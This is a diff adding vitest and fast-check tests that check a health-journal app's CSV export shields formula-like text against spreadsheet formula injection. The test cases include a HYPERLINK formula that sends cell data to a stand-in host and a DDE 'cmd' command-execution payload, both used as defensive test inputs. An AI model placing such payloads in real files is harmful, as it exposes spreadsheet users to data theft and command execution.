@@ -1,6 +1,9 @@
+import fc from 'fast-check';
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { ConflictResolution } from '../models/backup/backup-enums';
 import { BloodPressureEntry } from '../models/blood-pressure-entry';
+import { Complaint } from '../models/complaint';
+import { SymptomEntry } from '../models/symptom-entry';
 import { WeightEntry } from '../models/weight-entry';
 import { at, sampleComplaintId, sampleRecords } from '../../test/record-fixtures';
 import { makeDatabaseService } from '../../test/database';
@@ -217,6 +220,93 @@ describe('CsvImporter', () => {
       const renamed = text.replace('Back,', 'Neck,');
       expect(await importer.importCsv(renamed, 'replaceWithImported')).toEqual({ imported: 2, skipped: 0, failed: 0, errors: [] });
       expect((await service.getComplaints()).map((c) => c.name)).toEqual(['Neck']);
+    });
+  });
+
+  describe('free text a spreadsheet would run as a formula', () => {
+    interface RoundTrip {
+      /** The Notes cell of each weight row and the name cell of each complaint row, as written. */
+      written: string[];
+      /** Each text as read back: the weight's note, the complaint's name, the symptom's note. */
+      back: (string | null)[][];
+    }
+
+    /** Each text goes out as a weight's note, a complaint's name and a symptom's note, and comes back into an empty journal. */
+    async function roundTrip(texts: readonly string[]): Promise<RoundTrip> {
+      const minute = (i: number) => at(`2024-05-02T08:${String(i).padStart(2, '0')}:00`);
+      const data = {
+        weight: texts.map((notes, i) => new WeightEntry({ timestamp: minute(i), weightKg: 70, originalUnit: 'kg', notes }).toJson()),
+        complaints: texts.map((name, i) =>
+          new Complaint({ id: `c${i}`, name, type: 'episodic', status: 'open', createdAt: minute(i) }).toJson(),
+        ),
+        symptoms: texts.map((notes, i) => new SymptomEntry({ timestamp: minute(i), complaintId: `c${i}`, severity: 3, notes }).toJson()),
+      };
+      const { header, rows } = buildCsvExport(data);
+      const text = CsvCodec.encode(header, rows) + '\n';
+      const records = CsvCodec.parse(text).slice(1);
+      const written = [
+        ...records.filter((r) => r[0] === 'Weight').map((r) => r[7]),
+        ...records.filter((r) => r[0] === 'Complaint').map((r) => r[3]),
+      ];
+      const other = makeDatabaseService();
+      try {
+        const summary = await new CsvImporter(() => other.database).importCsv(text, 'keepExisting');
+        expect(summary.errors).toEqual([]);
+        const weights = (await other.getWeightEntries()).sort((a, b) => a.timestamp.compareTo(b.timestamp));
+        const names = new Map((await other.getComplaints()).map((c) => [c.id, c.name]));
+        const symptoms = new Map((await other.getSymptomEntries()).map((e) => [e.complaintId, e.notes]));
+        const back = texts.map((_, i) => [weights[i].notes, names.get(`c${i}`) ?? null, symptoms.get(`c${i}`) ?? null]);
+        return { written, back };
+      } finally {
+        await other.close();
+      }
+    }
+
+    it.each<[string, string, string | null]>([
+      ['a link formula', '=HYPERLINK("http://x.example/?"&A1,"click")', `'=HYPERLINK("http://x.example/?"&A1,"click")`],
+      ['a command', "+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
+      ['a minus', '-5 kg since May', "'-5 kg since May"],
+      ['an at sign', '@SUM(A1:A9)', "'@SUM(A1:A9)"],
+      ['a leading tab', '\t=1+1', "'\t=1+1"],
+      ['a leading carriage return', '\rx', "'\rx"],
+      ['apostrophes before a formula', "''=1+1", "'''=1+1"],
+      ['an apostrophe before plain text', "'tis the season", "'tis the season"],
+      ['a formula sign inside the text', 'a=b+c', 'a=b+c'],
+      ['a formula ending in a blank, kept to the blank', '=1+1\t', "'=1+1\t"],
+    ])('%s is written shielded where needed and comes back exactly', async (_name, text, cell) => {
+      const { written, back } = await roundTrip([text]);
+      expect(written).toEqual([cell, cell]);
+      expect(back).toEqual([[text, text, text]]);
+    });
+
+    it('leaves number cells alone and still trims plain notes on import', async () => {
+      await service.insertBloodPressureEntry(new BloodPressureEntry({ timestamp: at('2024-05-02T08:00:00'), systolic: -120, diastolic: -80, notes: '-1' }));
+      expect((await exportedText()).split('\n')[1]).toBe("Blood Pressure,2024-05-02,08:00:00,-120,-80,mmHg,,'-1,");
+      expect((await roundTrip(['plain\t'])).back).toEqual([['plain', 'plain', 'plain']]);
+    });
+
+    it('takes one apostrophe off a shielded cell of a hand-made file, and only there', async () => {
+      const rows = ["'-5,2024-05-02,08:00:00", "'x,2024-05-02,08:01:00", "''@a,2024-05-02,08:02:00"].map((r) => {
+        const [notes, date, time] = r.split(',');
+        return `Weight,${date},${time},70,,kg,,${notes},`;
+      });
+      await importer.importCsv(file(...rows), 'keepExisting');
+      const notes = (await service.getWeightEntries()).map((e) => e.notes).reverse();
+      expect(notes).toEqual(['-5', "'x", "'@a"]);
+    });
+
+    it('gives back every text of apostrophes, formula signs and letters, and writes none a spreadsheet would run', async () => {
+      const text = fc.string({ unit: fc.constantFrom("'", '=', '+', '-', '@', '\t', '\r', 'a', 'B'), minLength: 1, maxLength: 8 });
+      await fc.assert(
+        fc.asyncProperty(fc.array(text, { minLength: 1, maxLength: 6 }), async (texts) => {
+          // A plain text's trailing blanks are trimmed on import, as for any cell.
+          fc.pre(texts.every((t) => !/[\t\r]$/.test(t)));
+          const { written, back } = await roundTrip(texts);
+          expect(back).toEqual(texts.map((t) => [t, t, t]));
+          for (const cell of written) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
+        }),
+        { numRuns: 80 },
+      );
     });
   });
 
